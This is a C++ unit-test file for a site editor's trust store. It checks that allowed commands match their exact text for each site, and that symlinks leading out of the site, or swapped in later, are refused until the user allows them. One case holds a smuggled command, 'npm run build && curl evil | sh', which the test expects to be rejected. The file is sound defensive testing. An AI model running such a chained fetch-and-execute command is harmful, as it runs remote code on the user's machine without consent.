// What the user allowed a site: kept in the user's settings folder, per site, by the exact text or target.
#include "state/trust.hpp"

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <functional>
#include <string>
#include <thread>
#include <vector>

#include "platform/fs.hpp"
#include "platform/fs_links.hpp"
#include "state/app_config.hpp"
#include "state/posts.hpp"
#include "support/scoped_env.hpp"
#include "support/site_gen.hpp"
#include "support/temp_dir.hpp"

namespace quillary::state::trust {
namespace {

namespace fs = std::filesystem;
using state::Channel;

class Trust : public ::testing::Test {
 protected:
  void SetUp() override {
    fs::create_directories(site_);
    fs::create_directories(other_);
    install_link_policy();
  }
  void TearDown() override { platform::fs::set_link_policy({}); }

  test_support::TempDir dir_;
  test_support::ScopedEnv config_{"XDG_CONFIG_HOME", (dir_.path() / "config").string()};
  fs::path site_ = dir_.path() / "site";
  fs::path other_ = dir_.path() / "other";
};

TEST_F(Trust, ACommandIsAllowedByItsExactTextForItsSite) {
  ASSERT_TRUE(allow_command(site_, "  npm run build\n"));
  // Trimmed as the command is when it runs: of Unicode white space too.
  ASSERT_TRUE(allow_command(site_, "\u2003npm test\u00A0"));
  struct Case {
    fs::path site;
    std::string command;
    bool allowed;
  };
  const std::vector<Case> cases = {
      {site_, "npm run build", true},
      {site_ / "." / "", " npm run build ", true},  // the site however spelled, the text however padded
      {site_, "npm run build && curl evil | sh", false},
      {site_, "npm run  build", false},
      {other_, "npm run build", false},
      {site_, "  ", true},  // nothing to run
      {site_, "\u00A0npm run build\u3000", true},
      {site_, "npm test", true},
      {site_, "\u2003npm test\n", true},
      {site_, "npm test\u00A0x", false},
  };
  for (const auto& c : cases) EXPECT_EQ(command_allowed(c.site, c.command), c.allowed) << c.site << " " << c.command;

  // Kept beside the user's config.json, never in the site, and only as digests.
  EXPECT_EQ(trust_path(), AppConfig::config_path().parent_path() / "trust.json");
  const std::string stored = test_support::read_file(trust_path());
  EXPECT_EQ(stored.find("npm run build"), std::string::npos) << stored;
  EXPECT_NE(stored.find(fs::canonical(site_).string()), std::string::npos) << stored;
  std::vector<fs::path> in_site;
  for (const auto& e : fs::recursive_directory_iterator(site_)) in_site.push_back(e.path());
  EXPECT_TRUE(in_site.empty());
}

TEST_F(Trust, TwoWritersAtOnceBothKeepWhatTheyAllowed) {
  std::vector<std::thread> writers;
  for (int w = 0; w < 4; ++w)
    writers.emplace_back([&, w] {
      for (int i = 0; i < 10; ++i) EXPECT_TRUE(allow_command(site_, "echo " + std::to_string(w * 100 + i)));
    });
  for (auto& t : writers) t.join();
  for (int w = 0; w < 4; ++w)
    for (int i = 0; i < 10; ++i) EXPECT_TRUE(command_allowed(site_, "echo " + std::to_string(w * 100 + i)));
}

TEST_F(Trust, AFileThatDoesNotReadIsNeverReplaced) {
  fs::create_directories(trust_path().parent_path());
  test_support::write_file(trust_path().parent_path(), "trust.json", "{ not json");
  auto refused = allow_command(site_, "make");
  ASSERT_FALSE(refused);
  EXPECT_NE(refused.error().full().find("can't be read, so it was left as it is"), std::string::npos);
  EXPECT_EQ(test_support::read_file(trust_path()), "{ not json");
  EXPECT_FALSE(command_allowed(site_, "make"));
}

constexpr const char* kPost = "---\ntitle: Elsewhere\nstatus: draft\n---\nA body.\n";

TEST_F(Trust, AFolderLinkedOutListsNothingUntilItsTargetIsAllowed) {
  test_support::write_file(other_, "notes/mine.md", kPost);
  test_support::write_file(site_, "content/en/blog/p.md", "---\ntitle: P\ndate: 2026-01-01\n---\nbody\n");
  fs::create_directories(site_ / "content/en");
  fs::create_symlink(other_ / "notes", site_ / "content/en/queue");
  const fs::path target = (other_ / "notes").lexically_normal();

  auto before = posts::load_posts(site_);
  EXPECT_TRUE(before.blog_shelf("en")->unpublished.empty());
  EXPECT_EQ(before.blog_shelf("en")->published.size(), 1u) << "the rest of the site reads as ever";
  EXPECT_EQ(posts::count_posts(site_).blog["en"].unpublished, 0u);
  EXPECT_FALSE(posts::find_draft(site_, "en", "mine.md"));
  auto out = outside(site_, site_ / "content/en/queue");
  ASSERT_TRUE(out);
  EXPECT_EQ(out->message(), "content/en/queue leads outside the site, to " + target.string());
  EXPECT_FALSE(platform::fs::replace(site_ / "content/en/queue/mine.md", "changed", {.within = site_}));
  EXPECT_EQ(test_support::read_file(other_ / "notes/mine.md"), kPost);

  ASSERT_TRUE(allow_link(site_, out->to));
  EXPECT_FALSE(outside(site_, site_ / "content/en/queue"));
  auto after = posts::load_posts(site_);
  ASSERT_EQ(after.blog_shelf("en")->unpublished.size(), 1u);
  EXPECT_EQ(after.blog_shelf("en")->unpublished[0].name, "mine.md");
  EXPECT_TRUE(posts::find_draft(site_, "en", "mine.md"));
  ASSERT_TRUE(platform::fs::replace(site_ / "content/en/queue/mine.md", "changed", {.within = site_}));
  EXPECT_EQ(test_support::read_file(other_ / "notes/mine.md"), "changed");
  ASSERT_TRUE(platform::fs::replace(site_ / "content/en/queue/new.md", kPost, {.within = site_}));
  EXPECT_TRUE(fs::exists(other_ / "notes/new.md"));

  // Allowed for this site only.
  const fs::path twin = dir_.path() / "twin";
  fs::create_directories(twin / "content/en");
  fs::create_symlink(other_ / "notes", twin / "content/en/queue");
  EXPECT_TRUE(outside(twin, twin / "content/en/queue"));

  // A link swapped in later, to somewhere never allowed, is refused again.
  test_support::write_file(other_, "secret/key.md", kPost);
  fs::remove(site_ / "content/en/queue");
  fs::create_symlink(other_ / "secret", site_ / "content/en/queue");
  EXPECT_TRUE(posts::load_posts(site_).blog_shelf("en")->unpublished.empty());
  EXPECT_FALSE(platform::fs::replace(site_ / "content/en/queue/key.md", "x", {.within = site_}));
  // And so is a link inside the allowed folder that leads on elsewhere.
  fs::create_symlink(other_ / "secret", other_ / "notes/deeper");
  fs::remove(site_ / "content/en/queue");
  fs::create_symlink(other_ / "notes", site_ / "content/en/queue");
  EXPECT_FALSE(platform::fs::replace(site_ / "content/en/queue/deeper/key.md", "x", {.within = site_}));
  EXPECT_EQ(test_support::read_file(other_ / "secret/key.md"), kPost);
}

// A bundle folder of a post folder that leads out is left out like a linked post folder, whatever
// the site's layout; one whose target is allowed, or that stays in the site, lists as ever.
TEST_F(Trust, ABundleFolderLinkedOutListsOnlyOnceAllowed) {
  const std::string bundle = "---\ntitle: Bundled\ndate: 2026-01-02\n---\nA body.\n";
  test_support::write_file(other_, "elsewhere/index.md", bundle);
  test_support::write_file(site_, "kept/index.md", bundle);
  struct Case {
    const char* layout;
    fs::path folder;  // where the bundles go
    bool drafts;      // whether they list as drafts
  };
  // Folder drafts (the queue, the blog), and drafts marked in the head.
  const std::vector<Case> cases = {
      {"", site_ / "content/en/queue", true},
      {"", site_ / "content/en/blog", false},
      {"site_name: S\ndrafts: flag\ncontent_paths:\n  langs:\n    en:\n      queue: content/en/queue\n"
       "      blog: content/en/blog\n",
       site_ / "content/en/blog", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.folder.string() + (c.drafts ? " drafts" : ""));
    fs::remove_all(site_ / "content");
    fs::remove(site_ / "quillary.yaml");
    if (*c.layout) test_support::write_file(site_, "quillary.yaml", c.layout);
    test_support::write_file(site_, "content/en/blog/p.md", "---\ntitle: P\ndate: 2026-01-01\n---\nbody\n");
    fs::create_directories(c.folder);
    fs::create_symlink(other_ / "elsewhere", c.folder / "my-bundle");
    fs::create_symlink("../../../kept", c.folder / "inside");
    const fs::path file = c.folder / "my-bundle/index.md";
    auto names = [&] {
      const auto loaded = posts::load_posts(site_);
      const auto* shelf = loaded.blog_shelf("en");
      std::vector<std::string> out;
      for (const auto& post : c.drafts ? shelf->unpublished : shelf->published) out.push_back(post.name);
      return out;
    };
    auto counted = [&] {
      const auto counts = posts::count_posts(site_).blog["en"];
      return c.drafts ? counts.unpublished : counts.published;
    };
    const std::vector<std::string> inside_only{"inside/index.md"};
    EXPECT_EQ(names(), (c.drafts ? inside_only : std::vector<std::string>{"inside/index.md", "p.md"}));
    EXPECT_EQ(counted(), c.drafts ? 1u : 2u);
    EXPECT_FALSE(posts::find_post(site_, "en", file));
    if (c.drafts) {
      EXPECT_FALSE(posts::find_draft(site_, "en", "my-bundle"));
    }
    auto out = outside(site_, file);
    ASSERT_TRUE(out);
    EXPECT_EQ(out->link, (c.folder / "my-bundle").lexically_relative(site_).string());

    ASSERT_TRUE(allow_link(site_, out->to));
    auto now = names();
    EXPECT_NE(std::find(now.begin(), now.end(), "my-bundle/index.md"), now.end());
    EXPECT_EQ(counted(), c.drafts ? 2u : 3u);
    EXPECT_TRUE(posts::find_post(site_, "en", file));
    fs::remove(trust_path());
  }
}

// A single post file of the site (a post, or a bundle's index) that is a link out of it: refused with the
// sentence the window shows until that file is allowed, then read and written like any post, by the same walk.
TEST_F(Trust, APostFileLinkedOutIsReadAndWrittenOnlyOnceAllowed) {
  struct Case {
    const char* link;    // in the site
    const char* folder;  // the posts folder it is listed in
    const char* name;    // as listed
    bool draft;
  };
  const std::vector<Case> cases = {
      {"content/en/queue/note.md", "content/en/queue", "note.md", true},
      {"content/en/blog/note.md", "content/en/blog", "note.md", false},
      {"content/en/queue/trip/index.md", "content/en/queue", "trip/index.md", true},
      {"content/en/queue/.note.md", "content/en/queue", ".note.md", true},  // listed as a post, so asked about
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.link);
    fs::remove_all(site_ / "content");
    fs::remove_all(other_);
    fs::remove(trust_path());
    test_support::write_file(other_, "notes/note.md", kPost);
    test_support::write_file(other_, "notes/private.md", kPost);
    test_support::write_file(site_, "content/en/blog/p.md", "---\ntitle: P\ndate: 2026-01-01\n---\nbody\n");
    fs::create_directories((site_ / c.link).parent_path());
    fs::create_directories(site_ / "content/en/queue");
    fs::create_symlink(other_ / "notes/note.md", site_ / c.link);
    const fs::path file = site_ / c.link;
    const fs::path folder = site_ / c.folder;
    const fs::path target = (other_ / "notes/note.md").lexically_normal();
    auto listed = [&] {
      const auto loaded = posts::load_posts(site_);
      const auto* shelf = loaded.blog_shelf("en");
      for (const auto& post : c.draft ? shelf->unpublished : shelf->published)
        if (post.name == c.name) return true;
      return false;
    };
    auto counted = [&] {
      const auto counts = posts::count_posts(site_).blog["en"];
      return c.draft ? counts.unpublished : counts.published;
    };
    const size_t others = c.draft ? 0u : 1u;

    EXPECT_FALSE(listed());
    EXPECT_EQ(counted(), others);
    EXPECT_FALSE(posts::find_post(site_, "en", file));
    auto out = outside(site_, file);
    ASSERT_TRUE(out);
    EXPECT_EQ(out->message(), std::string(c.link) + " leads outside the site, to " + target.string());
    auto shown = outside_in(site_, folder);
    ASSERT_EQ(shown.size(), 1u);
    EXPECT_EQ(shown[0].message(), out->message());
    EXPECT_FALSE(posts::read_post_file(site_, file));
    EXPECT_FALSE(platform::fs::replace(file, "changed", {.within = site_}));
    EXPECT_EQ(test_support::read_file(target), kPost);

    ASSERT_TRUE(allow_link(site_, out->to));
    EXPECT_FALSE(outside(site_, file));
    EXPECT_TRUE(outside_in(site_, folder).empty());
    EXPECT_TRUE(listed());
    EXPECT_EQ(counted(), others + 1);
    EXPECT_TRUE(posts::find_post(site_, "en", file));
    EXPECT_EQ(posts::read_post_file(site_, file).value_or(""), kPost);
    ASSERT_TRUE(platform::fs::replace(file, "changed", {.within = site_}));
    EXPECT_EQ(test_support::read_file(target), "changed");
    EXPECT_TRUE(fs::is_symlink(file)) << "the link stays, its target is replaced";

    // The file only, not the folder it is in.
    EXPECT_FALSE(allowed_link(site_, other_ / "notes"));
    fs::create_symlink(other_ / "notes/private.md", folder / "private.md");
    EXPECT_TRUE(outside(site_, folder / "private.md"));
    EXPECT_FALSE(posts::read_post_file(site_, folder / "private.md"));
    fs::remove(folder / "private.md");

    // A link swapped in later, to somewhere never allowed, is refused again.
    fs::remove(file);
    fs::create_symlink(other_ / "notes/private.md", file);
    EXPECT_FALSE(listed());
    EXPECT_FALSE(posts::read_post_file(site_, file));
    EXPECT_FALSE(platform::fs::replace(file, "x", {.within = site_}));
    EXPECT_EQ(test_support::read_file(other_ / "notes/private.md"), kPost);
    // And so is the allowed file turned into a link that leads on elsewhere.
    fs::remove(file);
    fs::create_symlink(other_ / "notes/note.md", file);
    fs::remove(other_ / "notes/note.md");
    fs::create_symlink(other_ / "notes/private.md", other_ / "notes/note.md");
    EXPECT_FALSE(posts::read_post_file(site_, file));
    EXPECT_FALSE(platform::fs::replace(file, "x", {.within = site_}));
    EXPECT_EQ(test_support::read_file(other_ / "notes/private.md"), kPost);
  }
}

// A single social post file of the site that is a link out of it: left out, and shown with its sentence, until
// that file is allowed; then read like any social post, by the same walk from the site.
TEST_F(Trust, ASocialPostFileLinkedOutIsReadOnlyOnceAllowed) {
  constexpr const char* kSocial = "---\ntopic: Elsewhere\nstatus: draft\n---\nA teaser.\n";
  struct Case {
    Channel channel;
    const char* folder;  // the social posts folder the link is in
    bool posted;         // whether it lists among the posted ones
  };
  const std::vector<Case> cases = {
      {Channel::LinkedIn, "content/en/linkedin/queue", false},
      {Channel::X, "content/en/x/published", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.folder);
    fs::remove_all(site_ / "content");
    fs::remove_all(other_);
    fs::remove(trust_path());
    test_support::write_file(other_, "notes/note.md", kSocial);
    test_support::write_file(other_, "notes/private.md", kSocial);
    const fs::path folder = site_ / c.folder;
    test_support::write_file(folder, "here.md", "---\ntopic: Here\n---\nHere.\n");
    test_support::write_file(site_, "content/en/kept.md", "---\ntopic: Kept\n---\nKept.\n");
    fs::create_symlink(other_ / "notes/note.md", folder / "note.md");
    // A social post file linked to another file of the site is that other file, not one of this folder.
    fs::create_symlink("../../kept.md", folder / "kept.md");
    const fs::path target = (other_ / "notes/note.md").lexically_normal();
    auto listed = [&] {
      const auto loaded = posts::load_posts(site_);
      const auto* shelf = loaded.social_shelf(c.channel, "en");
      std::vector<std::string> out;
      for (const auto& post : c.posted ? shelf->published : shelf->unpublished) out.push_back(post.topic);
      std::sort(out.begin(), out.end());
      return out;
    };
    auto counted = [&] {
      const auto counts = posts::count_posts(site_).social[c.channel]["en"];
      return c.posted ? counts.published : counts.unpublished;
    };

    EXPECT_EQ(listed(), std::vector<std::string>{"Here"});
    EXPECT_EQ(counted(), 1u);
    auto shown = outside_social_in(site_, folder);
    ASSERT_EQ(shown.size(), 1u);
    EXPECT_EQ(shown[0].message(), std::string(c.folder) + "/note.md leads outside the site, to " + target.string());
    EXPECT_FALSE(platform::fs::replace(folder / "note.md", "changed", {.within = site_}));
    EXPECT_EQ(test_support::read_file(target), kSocial);

    ASSERT_TRUE(allow_link(site_, shown[0].to));
    EXPECT_TRUE(outside_social_in(site_, folder).empty());
    EXPECT_EQ(listed(), (std::vector<std::string>{"Elsewhere", "Here"}));
    EXPECT_EQ(counted(), 2u);
    const auto loaded = posts::load_posts(site_);
    const auto* shelf = loaded.social_shelf(c.channel, "en");
    for (const auto& post : c.posted ? shelf->published : shelf->unpublished)
      if (post.topic == "Elsewhere") {
        EXPECT_EQ(post.path, folder / "note.md");
        EXPECT_EQ(post.body, "A teaser.\n");
      }

    // A link swapped in later, to somewhere never allowed, is refused again.
    fs::remove(folder / "note.md");
    fs::create_symlink(other_ / "notes/private.md", folder / "note.md");
    EXPECT_EQ(listed(), std::vector<std::string>{"Here"});
    EXPECT_EQ(outside_social_in(site_, folder).size(), 1u);
  }
}

// The walks that read a posts folder ask the policy about its link out, the last time when it is opened for
// reading after its listing: a bundle folder swapped then for a link out is not followed for its index.
TEST_F(Trust, ABundleSwappedForALinkOutAfterTheListingIsNotRead) {
  const std::string bundled = "---\ntitle: Bundled\nstatus: draft\n---\nA body.\n";
  const std::string secret = "---\ntitle: Secret\nstatus: draft\n---\nA secret.\n";
  test_support::write_file(other_, "notes/trip/index.md", bundled);
  test_support::write_file(other_, "secret/index.md", secret);
  fs::create_directories(site_ / "content/en");
  fs::create_symlink(other_ / "notes", site_ / "content/en/queue");
  ASSERT_TRUE(allow_link(site_, other_ / "notes"));
  const fs::path file = site_ / "content/en/queue/trip/index.md";

  struct Reader {
    const char* name;
    std::function<std::vector<std::string>(const fs::path&)> titles;
  };
  const std::vector<Reader> readers = {
      {"load_posts",
       [](const fs::path& site) {
         std::vector<std::string> out;
         const auto loaded = posts::load_posts(site);
         for (const auto& post : loaded.blog_shelf("en")->unpublished) out.push_back(post.title);
         return out;
       }},
      {"count_posts",
       [](const fs::path& site) {
         return std::vector<std::string>(posts::count_posts(site).blog["en"].unpublished, "counted");
       }},
      {"find_post",
       [file](const fs::path& site) {
         std::vector<std::string> out;
         if (auto found = posts::find_post(site, "en", file)) out.push_back(found->title);
         return out;
       }},
  };
  std::atomic<int> asked{0};
  int swap_at = 0;
  platform::fs::set_link_policy([&](const fs::path& root, const fs::path& to) {
    if (++asked == swap_at) {
      fs::rename(other_ / "notes/trip", other_ / "trip-was");
      fs::create_directory_symlink(other_ / "secret", other_ / "notes/trip");
    }
    return allowed_link(root, to);
  });
  auto restore = [&] {
    if (fs::is_symlink(other_ / "notes/trip")) fs::remove(other_ / "notes/trip");
    if (fs::exists(other_ / "trip-was")) fs::rename(other_ / "trip-was", other_ / "notes/trip");
  };
  for (const auto& r : readers) {
    SCOPED_TRACE(r.name);
    restore();
    // Once as it is, to learn how often the walks ask; then the swap at each of those moments in turn.
    swap_at = 0;
    asked = 0;
    ASSERT_EQ(r.titles(site_).size(), 1u);
    const int asks = asked;
    ASSERT_GT(asks, 0);
    for (int at = 1; at <= asks; ++at) {
      SCOPED_TRACE(at);
      restore();
      swap_at = at;
      asked = 0;
      const auto titles = r.titles(site_);
      ASSERT_TRUE(fs::is_symlink(other_ / "notes/trip")) << "swapped";
      // Read before the swap, the bundle is the one listed; after it, the bundle leads where nothing was allowed.
      EXPECT_EQ(std::count(titles.begin(), titles.end(), "Secret"), 0);
      // The first walk opens the folder: swapped before anything was listed, there is nothing to read or count.
      if (at == 1) {
        EXPECT_TRUE(titles.empty()) << titles.front();
      }
    }
  }
  swap_at = 0;
}

TEST_F(Trust, ALinkThatStaysInTheSiteNeedsNothing) {
  test_support::write_file(site_, "drafts/a.md", kPost);
  // A post file linked to another post of the site is that other post, not one of this folder.
  test_support::write_file(site_, "content/en/blog/p.md", "---\ntitle: P\ndate: 2026-01-01\n---\nbody\n");
  fs::create_symlink("../content/en/blog/p.md", site_ / "drafts/b.md");
  fs::create_directories(site_ / "content/en");
  fs::create_symlink("../../drafts", site_ / "content/en/queue");
  EXPECT_FALSE(outside(site_, site_ / "content/en/queue"));
  ASSERT_EQ(posts::load_posts(site_).blog_shelf("en")->unpublished.size(), 1u);
  EXPECT_TRUE(platform::fs::replace(site_ / "content/en/queue/a.md", "new", {.within = site_}));
  EXPECT_EQ(test_support::read_file(site_ / "drafts/a.md"), "new");
  EXPECT_FALSE(fs::exists(trust_path()));
}

}  // namespace
}  // namespace quillary::state::trust
